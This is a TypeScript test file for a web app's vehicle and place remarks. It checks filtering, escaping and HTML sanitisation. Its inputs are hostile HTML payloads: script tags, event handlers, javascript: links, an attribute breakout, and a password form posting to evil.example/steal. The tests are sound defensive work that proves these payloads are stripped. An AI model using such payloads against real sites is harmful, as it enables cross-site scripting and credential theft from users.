import { beforeAll, describe, expect, it } from 'vitest';
import { Handlebars } from '../components/template-factory';
import type { Place, Remark } from '../requests/records';
import { testApplication } from '../testing/test-page';
import { placeRemarksPanel } from './place-remarks-panel';
import { placeRemarkLines, vehicleRemarkLines } from './remarks';

beforeAll(() => testApplication());

const remark = (contentType: Remark['contentType'], content: string, infoType = ['INFO']): Remark => ({
  contentType,
  content,
  infoType,
  name: 'r',
});
// What a panel line puts into the page: markup for our own lines, escaped text otherwise.
const shown = (text: unknown) =>
  text instanceof Handlebars.SafeString ? text.toString() : Handlebars.Utils.escapeExpression(String(text));

describe('remarks of vehicles and places', () => {
  // Mixes both kinds of line ending, runs of two and three breaks, and markup that must stay
  // visible as text.
  const text = 'Schlüssel\r\n\r\nim Tresor\n\n\nam <b>Eingang</b>';

  it('leave out remarks for the staff', () => {
    // ADMINONLY is second in its list, so the filter has to look at every entry and not just the
    // first.
    const remarks = [remark('text/plain', 'intern', ['WARNING', 'ADMINONLY']), remark('text/plain', 'offen')];
    expect(vehicleRemarkLines(remarks).map((line) => shown(line.text))).toEqual(['offen']);
    expect(placeRemarkLines(remarks).map((line) => shown(line.text))).toEqual(['offen']);
  });

  it('show plain text as text: one line break per run for the vehicle, one flowing line for the place', () => {
    // The vehicle's text is escaped before the breaks become tags; the other way round, the <br>
    // would be escaped too.
    expect(shown(vehicleRemarkLines([remark('text/plain', text)])[0]!.text)).toBe(
      'Schlüssel<br>im Tresor<br>am &lt;b&gt;Eingang&lt;/b&gt;',
    );
    expect(shown(placeRemarkLines([remark('text/plain', text)])[0]!.text)).toBe(
      'Schlüssel im Tresor am &lt;b&gt;Eingang&lt;/b&gt;',
    );
  });

  it('clean remarks marked as HTML of everything active and keep their formatting', () => {
    const hostile =
      '<p onclick="x()">Zufahrt <b>hinten</b><script>window.hacked=1</script><img src=x onerror="h()"></p>';
    for (const lines of [vehicleRemarkLines, placeRemarkLines]) {
      const markup = shown(lines([remark('text/html', hostile)])[0]!.text);
      expect(markup).toContain('<b>hinten</b>');
      expect(markup).not.toMatch(/script|onerror|onclick/);
    }
  });

  it('show pictures as data addresses that cannot break out of their attribute', () => {
    // Quotes, the blank and the brackets are dropped from the content, but "=" is a base64
    // character and stays, to be escaped as &#x3D; in the attribute.
    const [line] = placeRemarkLines([remark('image/png', 'iVBOR" onload="x()')]);
    expect(shown(line!.text)).toBe('<img src="data:image/png;base64,iVBORonload&#x3D;x" alt="r">');
    expect(line!.classes).toContain('place-picture');
  });
});

describe('the place information of a remark marked as HTML', () => {
  const hostile = [
    '<p style="position:fixed;inset:0" id="appContent" class="loading">Zufahrt <b>hinten</b></p>',
    '<style>body{display:none}</style>',
    '<form action="https://evil.example/steal"><input type="password" name="pw"><button>Senden</button></form>',
    '<a href="javascript:alert(1)">los</a> <a href="https://www.tarvo.de/parken" target="_self" onclick="x()">Parken</a>',
    '<ul><li><em>erst</em> klingeln</li></ul><a href="tel:+49511123">Anrufen</a><a href="/intern">intern</a>',
    '<img src="https://evil.example/t.gif"><iframe src="https://evil.example"></iframe><svg><a href="#x">x</a></svg>',
  ].join('');
  const remarkOf = (content: string) => {
    const panel = placeRemarksPanel({ nr: 1, name: 'Hauptbahnhof', remarks: [remark('text/html', content)] } as Place);
    const root = document.createElement('div');
    panel!.renderTo(root);
    return root.querySelector('.remark-text') as HTMLElement;
  };

  it('keeps its text, emphasis, lists and links to the web, mail and telephone, each opening outside', () => {
    const shownRemark = remarkOf(hostile);
    expect(shownRemark.textContent).toContain('Zufahrt hinten');
    expect(shownRemark.querySelector('b')?.textContent).toBe('hinten');
    expect(shownRemark.querySelector('ul > li > em')?.textContent).toBe('erst');
    expect([...shownRemark.querySelectorAll('a[href]')].map((link) => link.outerHTML)).toEqual([
      '<a href="https://www.tarvo.de/parken" target="_blank" rel="noopener noreferrer">Parken</a>',
      '<a href="tel:+49511123" target="_blank" rel="noopener noreferrer">Anrufen</a>',
    ]);
  });

  it.each([
    ['a style element', 'style'],
    ['a style attribute', '[style]'],
    ['an id', '[id]'],
    ['a class of the page', '[class]'],
    ['a form', 'form'],
    ['a field', 'input, button'],
    ['an event handler', '[onclick]'],
    ['a script address', '[href^="javascript"]'],
    ['an address inside the page', '[href^="/"], [href^="#"]'],
    ['a link that opens in the page', '[target="_self"]'],
    ['a picture or frame from elsewhere', 'img, iframe, svg'],
  ])('leaves out %s', (_case, selector) => {
    expect(remarkOf(hostile).querySelectorAll(selector)).toHaveLength(0);
  });
});
